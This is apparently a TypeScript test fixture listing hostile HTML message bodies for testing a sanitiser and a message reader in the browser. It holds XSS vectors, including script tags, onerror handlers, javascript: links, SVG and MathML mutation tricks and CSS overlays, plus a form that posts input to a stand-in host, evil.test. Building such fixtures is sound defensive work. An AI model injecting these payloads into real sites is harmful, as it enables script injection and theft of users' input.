// Hostile message bodies of our own, for the sanitiser's tests and the reader's journeys in the browser.
export const HOSTILE_BODIES: readonly { title: string; html: string }[] = [
  { title: 'script tag', html: '<p>a</p><script>window.__pwned = 1; alert(1)</script>' },
  { title: 'event handler on an image', html: '<img src="x" onerror="window.__pwned = 1">' },
  { title: 'event handler with odd case and spacing', html: '<div OnMouseOver = "window.__pwned=1">hover</div>' },
  { title: 'javascript link', html: '<a href="javascript:window.__pwned=1">click</a>' },
  { title: 'javascript link with entities and spaces', html: '<a href="  jav&#x09;ascript&colon;window.__pwned=1">x</a>' },
  { title: 'data html link', html: '<a href="data:text/html,<script>window.__pwned=1</script>">x</a>' },
  { title: 'svg with script', html: '<svg><script>window.__pwned=1</script><a xlink:href="javascript:1"><text>t</text></a></svg>' },
  { title: 'svg animate of href', html: '<svg><a><animate attributeName="href" to="javascript:window.__pwned=1"/><text y="20">x</text></a></svg>' },
  { title: 'mathml confusion', html: '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=1>' },
  { title: 'noscript confusion', html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">' },
  { title: 'comment confusion', html: '<!--<img src="--><img src=x onerror=window.__pwned=1//">' },
  { title: 'form posting out', html: '<form action="https://evil.test/steal" method="post"><input name="p"><button>Go</button></form>' },
  { title: 'iframe srcdoc', html: '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>' },
  { title: 'object and embed', html: '<object data="javascript:1"></object><embed src="javascript:1">' },
  { title: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=1">' },
  { title: 'base href', html: '<base href="javascript:/"><a href="x">x</a>' },
  {
    title: 'fixed overlay by inline style',
    html: '<div style="position:fixed;inset:0;z-index:99999;background:red" id="overlay">covered</div>',
  },
  {
    title: 'fixed overlay by style sheet',
    html: '<style>.cover{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red}</style><div class="cover">covered</div>',
  },
  { title: 'style reaching the page', html: '<style>body, :host, html{display:none !important; background:red}</style><p>x</p>' },
  { title: 'template smuggling', html: '<template><script>window.__pwned=1</script></template><p>t</p>' },
];
